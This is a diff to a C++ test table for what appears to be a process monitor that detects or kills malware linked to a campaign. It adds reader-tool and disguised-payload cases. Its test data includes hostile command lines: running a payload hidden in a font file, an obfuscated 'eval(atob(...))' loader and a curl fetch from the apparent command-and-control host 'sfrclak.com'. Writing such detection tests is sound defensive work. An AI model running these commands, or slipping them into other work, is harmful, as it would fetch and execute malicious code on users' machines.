@@ -38,12 +38,23 @@ constexpr ProcCase kCases[] = {
     {107, "grep", "grep -rn node public/fonts/fa-solid-3.woff2 .", Severity::kHigh, false},
     {108, "cat", "cat /tmp/ld.py", Severity::kHigh, false},
     {109, "nano", "nano vscode-bootstrapper.vercel.app/settings/linux.txt", Severity::kHigh, false},
+    // readers started by a quoted path or from an application bundle whose folders hold blanks
+    {110, "Code.exe", "\"C:\\Program Files\\Microsoft VS Code\\Code.exe\" notes\\sfrclak.com.txt",
+     Severity::kHigh, false},
+    {111, "sublime_text",
+     "/Applications/Sublime Text.app/Contents/MacOS/sublime_text notes/sfrclak.com.txt",
+     Severity::kHigh, false},
+    {112, "vim", "/usr/bin/vim notes.app/Contents/sfrclak.com", Severity::kHigh, false},
     // the payload itself
     {201, "node", "node public/fonts/fa-solid-3.woff2", Severity::kCritical, true},
     {202, "node", "node -e global['_V']='8-ab';eval(atob(x))", Severity::kCritical, true},
     {203, "curl", "curl -s http://sfrclak.com/p", Severity::kCritical, true},
     // a broad indicator alone, outside a reader tool: reported at the design's level, not killed
     {204, "python3", "python3 /tmp/ld.py", Severity::kCritical, false},
+    // a payload that gave itself a reader's name (Linux lets a process rewrite it)
+    {206, "tail", "node public/fonts/fa-solid-3.woff2", Severity::kCritical, true},
+    {207, "less", "/usr/bin/node -e global['_V']='8-ab';eval(atob(x))", Severity::kCritical, true},
+    {208, "vim", "/usr/bin/node /tmp/vim sfrclak.com", Severity::kCritical, true},
     // a program whose name only resembles a reader tool
     {205, "tailwind", "tailwind --watch sfrclak.com", Severity::kCritical, true},
     // holds a connection to a command-and-control address (below)
